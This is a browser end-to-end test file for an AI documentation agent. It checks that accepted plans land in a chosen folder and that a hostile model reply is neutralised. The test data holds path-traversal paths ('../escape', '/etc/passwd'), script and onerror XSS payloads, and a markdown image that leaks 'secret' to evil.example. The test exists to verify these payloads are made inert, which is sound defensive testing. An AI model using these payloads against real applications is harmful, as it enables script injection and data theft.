import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser, Page } from 'playwright-core';
import { launchChromium } from '../support/browser';
import { startCloud, type Cloud } from '../support/cloud';
import { startFakeModel, type FakeModel } from '../../../service/test/support/fakeModel';
import { LONG, createDocument, editableEditor } from './editor-pages';

// The documentation agent in Chromium, signed in against the real service, whose AI relay
// talks to a local fake of the model's API: a folder picked with "@" receives the plan.

const PASSWORD = 'Correct#Horse9';
const PLANNER = 'You are a context-aware documentation planning API.';
const WRITER = 'You are a markdown content generator API.';

const call = (structure: unknown[]) => `\`\`\`json\n${JSON.stringify({ function: 'create_plan', arguments: { title: 'Guide', structure } })}\n\`\`\``;
const GOOD_PLAN = call([
  { type: 'folder', path: 'guide', name: 'Guide', action: 'create' },
  { type: 'document', path: 'guide/start', name: 'Start Here', action: 'create', reason: 'First steps' },
  { type: 'document', path: 'guide/faq', name: 'FAQ', action: 'create' },
]);
const HOSTILE_PLAN = call([
  { type: 'folder', path: '../escape', name: 'Escape' },
  { type: 'document', path: '/etc/passwd', name: 'Passwd' },
  { type: 'document', path: 'notes', name: 'Notes', action: 'update', folderId: 'fld_elsewhere' },
]);
const HOSTILE_DOCUMENT = '# Notes\n\n<script>window.__pwned=1</script>\n\n<img src="x" onerror="window.__pwned=1">\n\n![leak](https://evil.example/c?d=secret)';

let browser: Browser;
let cloud: Cloud;
let model: FakeModel;
let page: Page;
let plan = GOOD_PLAN;
const pageErrors: string[] = [];

beforeAll(async () => {
  model = await startFakeModel((prompt) => {
    if (prompt.startsWith(PLANNER)) return plan;
    if (prompt.startsWith(WRITER)) {
      const title = /^Title: (.*)$/m.exec(prompt)?.[1] ?? '';
      return title === 'Notes' ? HOSTILE_DOCUMENT : `# ${title}\n\nWritten for ${title}.`;
    }
    return undefined;
  });
  cloud = await startCloud({ env: { QUORVEL_AI_PROVIDER: 'anthropic', QUORVEL_AI_UPSTREAM: model.base, QUORVEL_AI_KEY: 'sk-ant-server-e2e', QUORVEL_AI_MODEL: 'fake-model' } });
  browser = await launchChromium();
  const email = `agent-${Date.now().toString(36)}@example.com`;
  await cloud.identity('SignUp', { Username: email, Password: PASSWORD, UserAttributes: [{ Name: 'email', Value: email }] });
  await cloud.identity('ConfirmSignUp', { Username: email, ConfirmationCode: await cloud.latestCode(email, /verification/i) });
  const context = await browser.newContext({ viewport: { width: 1400, height: 900 } });
  page = await context.newPage();
  page.on('pageerror', (e) => pageErrors.push(e.message));
  await page.goto(new URL('/login', cloud.appUrl).toString());
  await page.getByLabel('Email').fill(email);
  await page.getByLabel('Password').fill(PASSWORD);
  await page.getByRole('button', { name: 'Sign In' }).click();
  await page.waitForURL((url) => !url.pathname.startsWith('/login'), { timeout: LONG });
  await page.goto(new URL('/settings?tab=api', cloud.appUrl).toString());
  await page.getByRole('radio', { name: /Quorvel AI/ }).click();
  await page.goto(new URL('/workspace', cloud.appUrl).toString());
}, 240_000);

afterAll(async () => {
  await browser?.close();
  await cloud?.stop();
  await model?.close();
});

const sidebar = (p: Page) => p.locator('.sb-root');
const folderRow = (p: Page, name: string) => p.locator('.sb-folder-row', { has: p.locator('.sb-name', { hasText: new RegExp(`^${name}$`) }) });

async function newFolder(p: Page, name: string) {
  await sidebar(p).getByRole('button', { name: 'New folder' }).click();
  await p.getByRole('dialog').getByLabel('Folder name').fill(name);
  await p.getByRole('dialog').getByRole('button', { name: 'Create', exact: true }).click();
  await p.getByRole('dialog').waitFor({ state: 'detached' });
}

// Every folder (with its parent's name) and document (with its folder's name) of the local library.
function library(p: Page) {
  return p.evaluate(
    () =>
      new Promise<{ folders: string[]; documents: string[]; contents: Record<string, string> }>((resolve, reject) => {
        const open = indexedDB.open('Kavrinel');
        open.onerror = () => reject(open.error);
        open.onsuccess = () => {
          const tx = open.result.transaction(['folders', 'documents'], 'readonly');
          const folders = tx.objectStore('folders').getAll();
          const documents = tx.objectStore('documents').getAll();
          tx.oncomplete = () => {
            const names = new Map<string, string>((folders.result as { id: string; name: string }[]).map((f) => [f.id, f.name]));
            const nameOf = (id: string | null | undefined) => (id ? (names.get(id) ?? '?') : '');
            resolve({
              folders: (folders.result as { name: string; parentId?: string | null }[]).map((f) => `${nameOf(f.parentId)}/${f.name}`).sort(),
              documents: (documents.result as { title: string; folderId?: string | null }[]).map((d) => `${nameOf(d.folderId)}:${d.title}`).sort(),
              contents: Object.fromEntries((documents.result as { id: string; content?: string }[]).map((d) => [d.id, d.content ?? ''])),
            });
            open.result.close();
          };
        };
      }),
  );
}

async function requestPlan(p: Page, text: string, mention: string) {
  const input = p.getByLabel('AI request');
  await input.fill('');
  await input.pressSequentially(`${text} @${mention.slice(0, 4)}`);
  await p.getByRole('option', { name: new RegExp(mention) }).waitFor({ timeout: LONG });
  await input.press('Enter');
  await expect.poll(() => input.inputValue()).toBe(`${text} @${mention} `);
  await input.press('Enter');
  await p.getByRole('group', { name: 'Plan Ready' }).waitFor({ timeout: LONG });
}

describe('the documentation agent in Chromium', () => {
  it('a folder picked with @ receives the accepted plan; the sidebar shows it; the plan survives a reload', async () => {
    await newFolder(page, 'Projects');
    await createDocument(page, 'Notes');
    await editableEditor(page).click();
    await page.keyboard.press('Control+j');
    await page.getByRole('tab', { name: 'YOLO' }).click();
    const before = await library(page);
    await requestPlan(page, 'Create documentation structure in', 'Projects');
    const shown = page.getByRole('group', { name: 'Plan Ready' });
    expect(await shown.innerText()).toContain('1 folder, 2 documents');
    expect(await shown.innerText()).toContain('Everything is created inside the folder "Projects".');
    await shown.getByRole('button', { name: 'Accept & Create' }).click();
    await page.getByText('✅ Plan executed! Created 3 items.').waitFor({ timeout: LONG });

    const after = await library(page);
    expect(after.folders.filter((f) => !before.folders.includes(f))).toEqual(['Projects/Guide']);
    expect(after.documents.filter((d) => !before.documents.includes(d))).toEqual(['Guide:FAQ', 'Guide:Start Here']);
    await folderRow(page, 'Projects').locator('.sb-row-main').click();
    await folderRow(page, 'Guide').waitFor({ timeout: LONG });
    await expect.poll(() => folderRow(page, 'Guide').locator('.sb-count').textContent(), { timeout: LONG }).toBe('2');

    await page.reload();
    await editableEditor(page).waitFor({ timeout: LONG });
    const stored = await page.evaluate(() => JSON.parse(localStorage.getItem('ai-agent-plans') ?? '{}') as Record<string, { title: string; status: string }>);
    expect(Object.values(stored).map((p) => [p.title, p.status])).toEqual([['Guide', 'completed']]);
    expect(pageErrors).toEqual([]);
  });

  it('Cancel leaves the library untouched; a hostile plan creates only a new copy inside the folder, inert', async () => {
    await page.keyboard.press('Control+j');
    await page.getByRole('tab', { name: 'YOLO' }).click();
    const before = await library(page);
    await requestPlan(page, 'Make more', 'Projects');
    await page.getByRole('group', { name: 'Plan Ready' }).getByRole('button', { name: 'Cancel' }).click();
    await page.waitForTimeout(1000);
    expect(await library(page)).toEqual(before);

    plan = HOSTILE_PLAN;
    await requestPlan(page, 'Overwrite my notes', 'Projects');
    const shown = page.getByRole('group', { name: 'Plan Ready' });
    expect(await shown.innerText()).toContain('0 folders, 1 document');
    expect(await shown.innerText()).toContain('new copy');
    await shown.getByRole('button', { name: 'Accept & Create' }).click();
    await page.getByText('✅ Plan executed! Created 1 items.').waitFor({ timeout: LONG });
    const after = await library(page);
    expect(after.folders).toEqual(before.folders);
    expect(after.documents.filter((d) => !before.documents.includes(d))).toEqual(['Projects:Notes']);
    for (const [id, content] of Object.entries(before.contents)) expect(after.contents[id]).toBe(content);
    const [writtenId, written] = Object.entries(after.contents).find(([id]) => !(id in before.contents))!;
    expect(written).not.toMatch(/<script|onerror|!\[leak\]/);
    expect(written).toContain('https://evil.example/c?d=secret');

    // Opened, the written document runs nothing and shows no outside picture.
    await page.goto(new URL(`/workspace/doc/${encodeURIComponent(writtenId)}/edit`, cloud.appUrl).toString());
    await editableEditor(page).waitFor({ timeout: LONG });
    await expect.poll(() => editableEditor(page).innerText(), { timeout: LONG }).toContain('leak');
    expect(await page.evaluate(() => ({ pwned: (window as { __pwned?: number }).__pwned ?? null, evil: document.querySelectorAll('img[src^="https://evil"]').length }))).toEqual({ pwned: null, evil: 0 });
  });
});
